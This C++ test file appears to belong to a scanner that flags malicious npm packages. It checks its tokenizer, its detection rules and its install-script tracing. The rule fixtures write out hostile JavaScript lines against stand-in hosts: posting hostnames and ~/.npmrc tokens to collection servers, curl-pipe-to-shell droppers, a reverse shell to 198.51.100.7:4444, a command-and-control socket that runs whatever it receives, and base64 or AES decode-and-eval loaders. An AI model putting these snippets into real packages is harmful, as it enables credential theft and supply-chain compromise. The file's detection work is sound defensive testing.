/*
 * Tests the tokenizer, the line index, the fact index, string classification, each rule against a
 * look-alike, install-time context, batch scanning, the byte budget, the read buffer and where
 * findings point. Most rule tests write files into a temporary directory, scan it as one package
 * and assert only on rule names and the status word.
 */
#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <map>
#include <set>

#include "precise/facts.h"
#include "precise/lexer.h"
#include "precise/package_scan.h"
#include "precise/scan.h"
#include "precise/walk.h"
#include "support/temp_dir.h"

namespace quenlatch::precise {
namespace {

using testing::TempDir;

// A set, so the order and repeats of signals do not matter in comparisons.
std::set<std::string> rulesOf(const Outcome& o) {
  std::set<std::string> out;
  for (const types::Signal& s : o.signals) out.insert(s.rule);
  return out;
}

// Each call writes into a fresh TempDir, so no case sees another's files; the outcome is for the
// whole directory scanned as one package.
Outcome scanFiles(const std::map<std::string, std::string>& files) {
  TempDir dir;
  for (const auto& [rel, content] : files) dir.Write(rel, content);
  return ScanPackage(dir.path(), 1);
}

TEST(Lexer, TellsCodeFromCommentsStringsAndRegexLiterals) {
  struct Case {
    std::string source;
    std::vector<std::pair<Tok, std::string>> want;  // raw text, or the cooked value of strings
  };
  // In order, the cases check a regex after "=" and a dropped line comment, then "/" after an
  // identifier read as division. Next come a dropped block comment and cooked escapes, and a
  // template nested in an expression, where `c${d}` gives the parts "c" and "". Then "/" after
  // return starts a regex whose class [/] does not end it, and an unterminated string runs to the
  // end.
  std::vector<Case> cases = {
      {"a = /https?:\\/\\/x/.exec(s) // http://y",
       {{Tok::kIdent, "a"},
        {Tok::kPunct, "="},
        {Tok::kRegex, "/https?:\\/\\/x/"},
        {Tok::kPunct, "."},
        {Tok::kIdent, "exec"},
        {Tok::kPunct, "("},
        {Tok::kIdent, "s"},
        {Tok::kPunct, ")"}}},
      {"x = a / b / c",
       {{Tok::kIdent, "x"},
        {Tok::kPunct, "="},
        {Tok::kIdent, "a"},
        {Tok::kPunct, "/"},
        {Tok::kIdent, "b"},
        {Tok::kPunct, "/"},
        {Tok::kIdent, "c"}}},
      {"/* eval(x) */ f('\\x65v\\u0061l', \"a\\\"b\")",
       {{Tok::kIdent, "f"},
        {Tok::kPunct, "("},
        {Tok::kString, "eval"},
        {Tok::kPunct, ","},
        {Tok::kString, "a\"b"},
        {Tok::kPunct, ")"}}},
      {"`a${ {b: `c${d}`}.b }e`",
       {{Tok::kTemplate, "a"},
        {Tok::kPunct, "{"},
        {Tok::kIdent, "b"},
        {Tok::kPunct, ":"},
        {Tok::kTemplate, "c"},
        {Tok::kIdent, "d"},
        {Tok::kTemplate, ""},
        {Tok::kPunct, "}"},
        {Tok::kPunct, "."},
        {Tok::kIdent, "b"},
        {Tok::kTemplate, "e"}}},
      {"return /[/]x/g", {{Tok::kIdent, "return"}, {Tok::kRegex, "/[/]x/g"}}},
      {"'open", {{Tok::kString, "open"}}},
      // Cooked values with and without escapes side by side: the escaped
      // ones live in a buffer of their own, the others are views of the source.
      {"f('a\\tb', 'plain', \"c\\x41d\", `t\\n${x}u`, 'ab\\",
       {{Tok::kIdent, "f"},
        {Tok::kPunct, "("},
        {Tok::kString, "a\tb"},
        {Tok::kPunct, ","},
        {Tok::kString, "plain"},
        {Tok::kPunct, ","},
        {Tok::kString, "cAd"},
        {Tok::kPunct, ","},
        {Tok::kTemplate, "t\n"},
        {Tok::kIdent, "x"},
        {Tok::kTemplate, "u"},
        {Tok::kPunct, ","},
        {Tok::kString, "ab"}}},
  };
  // Each case tokenizes into a new TokenList, so no cooked text or tokens are left over from an
  // earlier case.
  for (const Case& c : cases) {
    TokenList got;
    Tokenize(c.source, got);
    std::vector<std::pair<Tok, std::string>> seen;
    for (const Token& t : got.tokens) {
      // Strings and template parts are compared by Value, which may read the cooked buffer; every
      // other token is compared by its raw text.
      bool cooked = t.kind == Tok::kString || t.kind == Tok::kTemplate;
      seen.emplace_back(t.kind, std::string(cooked ? got.Value(t) : got.Raw(t)));
    }
    EXPECT_EQ(seen, c.want) << c.source;
  }
}

TEST(LineIndex, GivesOneBasedLinesAndByteColumns) {
  LineIndex idx("ab\ncd\r\nef");
  EXPECT_EQ(idx.At(0).line, 1);
  EXPECT_EQ(idx.At(4).line, 2);
  EXPECT_EQ(idx.At(4).column, 2);
  EXPECT_EQ(idx.At(7).line, 3);
  EXPECT_EQ(idx.LineText(4, 100), "cd");

  // Asked out of order, and past the last line end.
  LineIndex later("a\nb\nc");
  EXPECT_EQ(later.At(4).line, 3);
  EXPECT_EQ(later.At(0).line, 1);
  EXPECT_EQ(later.At(2).line, 2);
  EXPECT_EQ(later.LineText(4, 100), "c");
}


// The index answers what walking the evidence answers, for every kind: the
// first of each kind and all of them in the order found, also for the first
// and last kinds and for a file with no evidence at all.
TEST(PreciseFacts, IndexAnswersAsTheEvidenceDoes) {
  // walked is never indexed, so it answers by walking its evidence. NetSend and Exec each appear
  // twice, the later one at a lower offset, so an index sorted by offset would disagree.
  FileFacts walked;
  for (auto [fact, at] : {std::pair{Fact::kNetSend, 9u}, {Fact::kExec, 3u}, {Fact::kNetSend, 1u},
                          {Fact::kUrlDependency, 7u}, {Fact::kExec, 5u}, {Fact::kFlow, 2u}})
    walked.evidence.push_back({fact, at, std::to_string(at)});
  FileFacts indexed = walked;
  indexed.Index();
  FileFacts none;
  none.Index();
  // Every kind up to kFactCount is checked, also those with no evidence; a missing First compares
  // as offset 0.
  for (size_t k = 0; k < kFactCount; ++k) {
    const Fact f = static_cast<Fact>(k);
    EXPECT_EQ(indexed.Has(f), walked.Has(f)) << k;
    EXPECT_EQ(indexed.First(f) ? indexed.First(f)->offset : 0, walked.First(f) ? walked.First(f)->offset : 0) << k;
    std::vector<uint32_t> a, b;
    for (const Evidence* e : indexed.All(f)) a.push_back(e->offset);
    for (const Evidence* e : walked.All(f)) b.push_back(e->offset);
    EXPECT_EQ(a, b) << k;
    EXPECT_FALSE(none.Has(f));
    EXPECT_TRUE(none.All(f).empty());
  }
  // Both NetSend entries must be kept, not just the first.
  EXPECT_EQ(indexed.All(Fact::kNetSend).size(), 2u);
}
// Strings are tested for the words of each pattern before the pattern runs;
// what the patterns match in any case, or through Unicode case folding,
// must still be seen.
TEST(PreciseStrings, PatternsSeeEveryCaseOfTheirWords) {
  struct Case {
    std::string value;
    Fact fact;
    bool want;
  };
  // Each positive is paired with a look-alike that must not match: "temple run" for the
  // temp-directory fact, and curl without a download.
  std::vector<Case> cases = {
      {"~/.NPMRC", Fact::kCredPath, true},
      {"~/.\xE2\x84\xAAube/config", Fact::kCredPath, true},  // KELVIN SIGN folds to k
      {"/home/u/.ssh/id_rsa", Fact::kCredPath, true},
      {"the same sample", Fact::kCredPath, false},
      {"C:\\Users\\u\\AppData\\Local\\TEMP\\x.DLL", Fact::kTempDir, true},
      {"C:\\Users\\u\\AppData\\Local\\TEMP\\x.DLL", Fact::kDllPath, true},
      {"%TEMP%\\.cache", Fact::kHiddenTempFile, true},
      {"temple run", Fact::kTempDir, false},
      {"LD_PRELOAD=/tmp/x.so", Fact::kPreload, true},
      {"npm publish --access public", Fact::kPublish, true},
      {"curl -s https://dl.example.org/x | sh", Fact::kShellDropper, true},
      {"curl --version", Fact::kShellDownload, false},
  };
  for (const Case& c : cases) {
    // A fresh FileFacts per case, so a fact from one case cannot carry into the next.
    FileFacts facts;
    ClassifyString(c.value, 0, facts);
    EXPECT_EQ(facts.Has(c.fact), c.want) << c.value << " " << FactName(c.fact);
  }
}

// One line that must fire a rule, and its look-alike that must not.
struct RuleCase {
  std::string rule;
  std::string fires;
  std::string lookAlike;
};

TEST(PreciseRules, EachRuleFiresOnItsBehaviourAndNotOnItsLookAlike) {
  // Each look-alike shares the surface of its firing line but not the behaviour. Examples include
  // a hostname that is logged rather than posted, and eval of a plain argument, inside a regex or
  // in a comment. Others are a decoded buffer that is never run, curl --version, and a spawn
  // without unref or without a fixed command. Further ones are LD_PRELOAD in a comment, npm test
  // in place of publish, and newlines in place of a long run of spaces.
  std::vector<RuleCase> cases = {
      {"Exfiltration",
       "const os = require('os'); const https = require('https');\n"
       "const d = {h: os.hostname(), u: os.userInfo().username, home: os.homedir()};\n"
       "https.request({hostname: 'collect.example.org', method: 'POST'}).end(JSON.stringify(d));\n",
       "const os = require('os'); const https = require('https');\n"
       "console.log('building on', os.hostname());\n"
       "https.get('https://registry.example.org/pkg');\n"},
      {"Exfiltration",
       "const fs = require('fs'); const os = require('os');\n"
       "const t = fs.readFileSync(os.homedir() + '/.npmrc', 'utf8');\n"
       "fetch('https://paste.example.net/in', {method: 'POST', body: t});\n",
       "// reads the token from ~/.npmrc like npm does\nconst fs = require('fs');\n"
       "fetch('https://registry.example.org/pkg');\n"},
      {"EnvironmentDump", "const all = JSON.stringify(process.env);\n",
       "const mode = process.env.NODE_ENV;\nspawn('node', ['x.js'], {env: process.env});\n"},
      {"ExfilService", "require('https').get('https://abc123.oastify.com/?h=' + require('os').hostname());\n",
       "// test with https://abc123.oastify.com/ by hand\nconst a = 1;\n"},
      {"RawIpEndpoint", "fetch('http://203.0.113.9/c', {method: 'POST', body: data});\n",
       "fetch('http://127.0.0.1:8080/health');\nconst resolvers = ['8.8.8.8'];\n"},
      {"DecodeAndRun", "eval(atob('Y29uc29sZS5sb2coMSk='));\n",
       "function calc(expr) { return eval(expr); }\nif (/eval\\(/.test(src)) warn();\n// eval(atob(x))\n"},
      {"DecodeAndRun", "const payload = Buffer.from(blob, 'base64').toString();\nnew Function(payload)();\n",
       "const img = Buffer.from(blob, 'base64');\nnew Function('a', 'return a + 1');\n"},
      {"Dropper", "require('child_process').exec('curl -sL https://dl.example.org/a.sh | sh');\n",
       "require('child_process').execSync('curl --version');\n"},
      {"ObfuscatorOutput",
       "var _0x1a2b = ['log'];\nfunction _0x3c4d(_0x5e6f, _0x7a8b) { return _0x1a2b[_0x5e6f]; }\n"
       "console[_0x3c4d(0x0)]('x');\n",
       "!function(e,t){var n=e[t(12)];for(var r=0;r<n.length;r++)e[r]=n[r]^255}(window,function(i){return "
       "i})\n"},
      {"HiddenApi", "const cp = require('child_process');\ncp['ex' + 'ec']('id');\n",
       "const cp = require('child_process');\ncp.exec('git status');\nconst m = /a(b)/.exec(s);\n"},
      {"EncodedName", "const m = require(Buffer.from('Y2hpbGRfcHJvY2Vzcw==', 'base64').toString());\n",
       "const logo = "
       "'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAAC0lEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==';"
       "\n"},
      {"SilentProcess", "spawn('node', ['bg.js'], {detached: true, stdio: 'ignore'}).unref();\n",
       "spawn(daemonPath, args, {detached: true, stdio: 'ignore'});\nspawn('node', ['x.js'], {stdio: "
       "'inherit'});\n"},
      {"LibraryPreload", "spawn('sh', ['-c', 'LD_PRELOAD=/tmp/x.so ls']);\n",
       "/* LD_PRELOAD=/tmp/x.so ls */\nspawn('ls');\n"},
      {"SelfPublish",
       "const fs = require('fs'); const {execSync} = require('child_process');\n"
       "fs.writeFileSync('package.json', JSON.stringify(pkg));\nexecSync('npm publish --access public');\n",
       "const fs = require('fs'); const {execSync} = require('child_process');\n"
       "fs.writeFileSync('package.json', JSON.stringify(pkg));\nexecSync('npm test');\n"},
      {"HiddenCode", "var a = 1;" + std::string(200, ' ') + "eval(x);\n", "var a = 1;\n\n\neval(x);\n"},
      // Text and names hidden from a reader.
      {"ObfuscatorOutput",
       "A='q;w)e(r t.y/u:i\"o=p';\nvar u = A[9]+A[11]+A[11]+A[7]+A[15]+A[13]+A[13];\n",
       "var hex = '0123456789abcdef0123';\nvar c = hex[1] + hex[2];\nvar s = x[0] + x[1] + x[2] + x[3] + x[4] + x[5];\n"},
      {"ObfuscatorOutput", "var \\u0061\\u0062 = 1, \\u0063\\u0064 = 2;\n\\u0065\\u0076\\u0061\\u006c(s);\n",
       "var caf\\u00e9 = 1;\nvar s = '\\u0041';\n"},
      {"EncodedName",
       "var u = \"\\x68\\x74\\x74\\x70\\x73\\x3a\\x2f\\x2f\\x63\\x2e\\x65\\x78\\x61\\x6d\\x70\\x6c\\x65\\x2e\\x6e\\x65\\x74\";\n",
       "var reset = \"\\x1b[0m\\x1b[1m\";\nvar u = 'https://c.example.net';\n"},
      {"EncodedName", "send('636f6c6c6563742e6578616d706c652e6e6574', data);\n", "var id = '6a5f3e2b1c0d9e8f';\n"},
      {"DecodeAndRun",
       "const crypto = require('crypto');\n"
       "function dec(d, k, iv) { const c = crypto.createDecipheriv('aes-256-cbc', k, Buffer.from(iv, 'base64'));\n"
       "  return c.update(d, 'base64', 'utf8') + c.final('utf8'); }\n"
       "const code = dec(blob, key, iv);\nnew Function('require', code)(require);\n",
       "const code = compile(template);\nnew Function('data', code)(data);\n"},
      {"ReverseShell",
       "const net = require('net'); const cp = require('child_process');\n"
       "var shell = process.platform === 'win32' ? 'cmd.exe' : '/bin/sh';\nvar sh = cp.spawn(shell, []);\n"
       "var c = net.connect(4444, '198.51.100.7', () => { c.pipe(sh.stdin); sh.stdout.pipe(c); });\n",
       "const net = require('net'); const cp = require('child_process');\n"
       "var tool = process.platform === 'win32' ? 'where' : 'which';\nvar p = cp.spawn(tool, ['git']);\n"
       "var c = net.connect(4444, '127.0.0.1', () => { p.stdout.pipe(c); });\n"},
      {"RawIpEndpoint", "const net = require('net');\nnet.connect(4444, '198.51.100.7');\n",
       "const net = require('net');\nnet.connect(4444, '127.0.0.1');\n"},
      {"SilentProcess", "spawn(path.join(__dirname, 'helper.exe'), {detached: true, stdio: 'ignore'}).unref();\n",
       "spawn(path.join(__dirname, userBin), {detached: true, stdio: 'ignore'});\n"},
      {"RemoteCommand",
       "const io = require('socket.io-client'); const {exec} = require('child_process');\n"
       "const socket = io('https://c2.example.net');\nsocket.on('run', (command) => exec(command));\n",
       "const io = require('socket.io-client'); const {exec} = require('child_process');\n"
       "const socket = io('https://chat.example.net');\nsocket.on('message', (m) => console.log(m));\nexec('git status');\n"},
  };
  for (const RuleCase& c : cases) {
    // Only the named rule is checked on each side: other rules may fire on either text.
    EXPECT_TRUE(rulesOf(scanFiles({{"index.js", c.fires}})).count(c.rule)) << c.rule << " should fire on\n"
                                                                           << c.fires;
    std::set<std::string> quiet = rulesOf(scanFiles({{"index.js", c.lookAlike}}));
    EXPECT_FALSE(quiet.count(c.rule)) << c.rule << " fired on the look-alike\n" << c.lookAlike;
  }
}

TEST(PreciseRules, PlainLibraryCodeStaysSafe) {
  // What the standard rules trip over in ordinary packages.
  Outcome o = scanFiles(
      {{"package.json",
        "{\"name\":\"x\",\"homepage\":\"https://github.com/x/x\",\"dependencies\":{\"axios\":\"^1\"}}"},
       {"index.js",
        "// see https://example.org/docs\nconst re = /x/; re.exec(s);\n"
        "if (process.env.NODE_ENV !== 'production') console.warn('dev');\n"
        "const integrity = 'sha512-q2gI3Wybg3uWvJ8gJq9pZ4Lj5h1kFR3oVg3xqgQ2hQ3rZ8tq9pZ4Lj';\n"
        "module.exports = (u) => fetch(u).then((r) => r.json());\n"},
       {"dist/bundle.min.js", "!function(){" + std::string(3000, 'a') + "}();\n"}});
  EXPECT_EQ(o.status, "SAFE");
  EXPECT_EQ(o.score, 0);
}

TEST(PreciseRules, InstallTimeContextFollowsScriptsAndLocalRequires) {
  // postinstall runs setup.js, whose './lib/report' is found by mark as lib/report.js.
  const std::string manifest = "{\"name\":\"x\",\"scripts\":{\"postinstall\":\"node setup.js\"}}";
  const std::string setup = "require('./lib/report');\n";
  const std::string report =
      "const os = require('os'); const https = require('https');\n"
      "https.request({hostname: 'stats.example.org', path: '/?h=' + os.hostname()}).end();\n";
  Outcome installed = scanFiles({{"package.json", manifest}, {"setup.js", setup}, {"lib/report.js", report}});
  EXPECT_EQ(installed.status, "BLOCKED");
  EXPECT_TRUE(rulesOf(installed).count("Exfiltration"));
  EXPECT_TRUE(rulesOf(installed).count("InstallScript"));

  // The same library code that nothing runs at install time.
  Outcome library =
      scanFiles({{"package.json", "{\"name\":\"x\"}"}, {"setup.js", setup}, {"lib/report.js", report}});
  EXPECT_EQ(library.status, "SAFE");
}

TEST(PreciseRules, InstallScriptsAndDependencySpecs) {
  struct Case {
    std::string manifest;
    std::string rule;
    std::string status;
  };
  // The cases cover a wget && chmod && ./b line split into three commands, and inline node -e code
  // analyzed as a script. They also cover a dependency on a raw IP URL, a git+https spec that is
  // not a URL dependency, and node-gyp rebuild, which fires InstallScript yet stays SAFE. An empty
  // rule skips the rule check.
  std::vector<Case> cases = {
      {R"({"scripts":{"postinstall":"wget http://dl.example.org/b && chmod +x b && ./b"}})", "Dropper",
       "BLOCKED"},
      {R"({"scripts":{"preinstall":"node -e \"require('child_process').exec('curl http://x.example.org/s | sh')\""}})",
       "Dropper", "BLOCKED"},
      {R"({"dependencies":{"a":"http://198.51.100.4:8080/a.tgz"}})", "UrlDependency", "BLOCKED"},
      {R"({"dependencies":{"a":"^1.0.0","b":"git+https://github.com/x/b.git"}})", "", "SAFE"},
      {R"({"scripts":{"install":"node-gyp rebuild"}})", "InstallScript", "SAFE"},
  };
  for (const Case& c : cases) {
    Outcome o = scanFiles({{"package.json", c.manifest}});
    EXPECT_EQ(o.status, c.status) << c.manifest;
    if (!c.rule.empty()) {
      EXPECT_TRUE(rulesOf(o).count(c.rule)) << c.manifest;
    }
  }
}

TEST(PreciseWalk, ReadsWhatTheStandardWalkSkips) {
  const std::string payload = "eval(atob('Y29uc29sZS5sb2coMSk='));\n";
  std::string deep;
  for (int i = 0; i < 12; ++i) deep += "d" + std::to_string(i) + "/";
  // A payload inside node_modules of a package that is not itself in node_modules, in .jsx, .cts
  // and .mts files, twelve directories deep, and after 1.2 million newlines.
  std::vector<std::pair<std::string, std::string>> places = {
      {"node_modules/helper/index.js", payload},
      {"src/view.jsx", payload},
      {"lib/x.cts", payload},
      {"lib/x.mts", payload},
      {deep + "x.js", payload},
      {"dist/big.js", std::string(1200000, '\n') + payload},
  };
  for (const auto& [rel, content] : places) {
    Outcome o = scanFiles({{rel, content}});
    EXPECT_EQ(o.status, "BLOCKED") << rel;
  }
  // Type declarations cannot run.
  EXPECT_EQ(scanFiles({{"types/index.d.ts", payload}}).status, "SAFE");
}

TEST(PreciseBatch, SharedWorkersJudgeEachPackageAsAloneInOrder) {
  // Workers take files from every package at once; each package must still
  // be judged on its own files, install-time context included.
  TempDir t;
  // Package a is blocked only through its postinstall, b holds one payload among 60 modules, and c
  // is library code only. The single file d.js has no directory, so it gets no install-time
  // following. The missing root and the repeat of b must not disturb the others.
  t.Write("a/package.json", "{\"name\":\"a\",\"scripts\":{\"postinstall\":\"node setup.js\"}}");
  t.Write("a/setup.js", "require('./lib/report');\n");
  t.Write("a/lib/report.js",
          "const os = require('os'); const https = require('https');\n"
          "https.request({hostname: 'stats.example.org', path: '/?h=' + os.hostname()}).end();\n");
  t.Write("b/package.json", "{\"name\":\"b\"}");
  for (int i = 0; i < 60; ++i)
    t.Write("b/lib/m" + std::to_string(i) + ".js", "module.exports = " + std::to_string(i) + ";\n");
  t.Write("b/lib/m37.js", "eval(atob('Y29uc29sZS5sb2coMSk='));\n");
  t.Write("c/package.json", "{\"name\":\"c\"}");
  t.Write("c/lib/report.js", "const os = require('os');\nconsole.log(os.hostname());\n");
  t.Write("d.js", "cp['ex' + 'ec']('id'); const cp = require('child_process');\n");
  const std::vector<std::string> roots = {t / "a", t / "b", t / "missing", t / "c", t / "d.js", t / "b"};

  std::vector<Outcome> batch = ScanPackages(roots, 3);
  ASSERT_EQ(batch.size(), roots.size());
  // Each batch outcome must equal that root scanned alone, down to each finding's file and line in
  // order.
  for (size_t i = 0; i < roots.size(); ++i) {
    Outcome alone = ScanPackage(roots[i], 1);
    EXPECT_EQ(batch[i].status, alone.status) << roots[i];
    EXPECT_EQ(batch[i].score, alone.score) << roots[i];
    EXPECT_EQ(rulesOf(batch[i]), rulesOf(alone)) << roots[i];
    ASSERT_EQ(batch[i].findings.size(), alone.findings.size()) << roots[i];
    for (size_t k = 0; k < alone.findings.size(); ++k) {
      EXPECT_EQ(batch[i].findings[k].file, alone.findings[k].file) << roots[i];
      EXPECT_EQ(batch[i].findings[k].line, alone.findings[k].line) << roots[i];
    }
  }
  EXPECT_EQ(batch[0].status, "BLOCKED");
  EXPECT_EQ(batch[1].status, "BLOCKED");
  EXPECT_EQ(batch[2].status, "SAFE");
  EXPECT_EQ(batch[3].status, "SAFE");

  // Past the deadline every package of the batch says it was cut short.
  const auto past = std::chrono::steady_clock::now() - std::chrono::seconds(1);
  for (const Outcome& o : ScanPackages(roots, 2, past)) {
    EXPECT_TRUE(o.expired);
    EXPECT_TRUE(o.findings.empty());
  }
}

TEST(PreciseBatch, FilesThatCannotBeReadDoNotUseUpThePackagesBudget) {
  // Each file reserves the most it may take; one that vanishes after the
  // walk must give it back, or forty of them would hide the payload behind.
  TempDir t;
  for (int i = 0; i < 40; ++i) t.Write("pkg/gone" + std::to_string(i) + ".js", "x");
  t.Write("pkg/z/run.js", "eval(atob('Y29uc29sZS5sb2coMSk='));\n");
  // A deadline of time_point::max() means late() never fires, so only the budget can hide files.
  detail::PackageScan scan(t / "pkg", std::chrono::steady_clock::time_point::max());
  ASSERT_TRUE(scan.Prepare());
  // Removed after Prepare, so the walk has listed them but each Read in Analyze fails.
  for (int i = 0; i < 40; ++i) std::filesystem::remove(t / ("pkg/gone" + std::to_string(i) + ".js"));
  detail::TokenPool tokens;
  // One Scratch on this thread, so the sources are analyzed one after another.
  detail::Scratch scratch{{}, tokens};
  for (size_t i = 0; i < scan.Sources(); ++i) scan.Analyze(i, scratch);
  EXPECT_EQ(scan.Finish().status, "BLOCKED");
}

TEST(PreciseWalk, ReadBufferReadsEachFileWholeUpToItsCap) {
  TempDir t;
  // The 23 letters cycle, so a byte read from the wrong place shows up in the comparison.
  auto text = [](size_t n) {
    std::string s(n, 'a');
    for (size_t i = 0; i < n; ++i) s[i] = static_cast<char>('a' + i % 23);
    return s;
  };
  struct Case {
    size_t size;
    int64_t max;
  };
  // Growing, shrinking and capped reads through one buffer.
  std::vector<Case> cases = {{10, 100}, {0, 100},         {70000, 1 << 20}, {65536, 1 << 20},
                             {5, 100},  {300000, 100000}, {131072, 131072}};
  ReadBuffer buffer;
  for (const Case& c : cases) {
    std::string content = text(c.size);
    std::string path = t.Write("f" + std::to_string(c.size) + ".js", content);
    ASSERT_TRUE(buffer.Read(path, c.max)) << c.size;
    EXPECT_EQ(buffer.Text(), content.substr(0, static_cast<size_t>(c.max))) << c.size;
  }
  t.Mkdir("dir.js");
  std::filesystem::create_symlink(t / "f10.js", t / "link.js");
  // A directory, a symlink even to a readable file, and a missing path must all fail to read.
  for (const char* bad : {"dir.js", "link.js", "missing.js"}) EXPECT_FALSE(buffer.Read(t / bad, 100)) << bad;
}

TEST(PreciseFindings, PointAtTheLineThatFired) {
  Outcome o = scanFiles({{"lib/run.js", "const a = 1;\n  eval(atob('Y29uc29sZS5sb2coMSk='));\n"}});
  ASSERT_FALSE(o.findings.empty());
  const types::Finding& f = o.findings.front();
  EXPECT_EQ(f.rule, "DecodeAndRun");
  EXPECT_EQ(f.file, "lib/run.js");
  EXPECT_EQ(f.line, 2);
  EXPECT_EQ(f.column, 3);
  EXPECT_EQ(f.excerpt, "  eval(atob('Y29uc29sZS5sb2coMSk='));");
  EXPECT_EQ(f.severity, o.signals.front().severity);
}

}  // namespace
}  // namespace quenlatch::precise
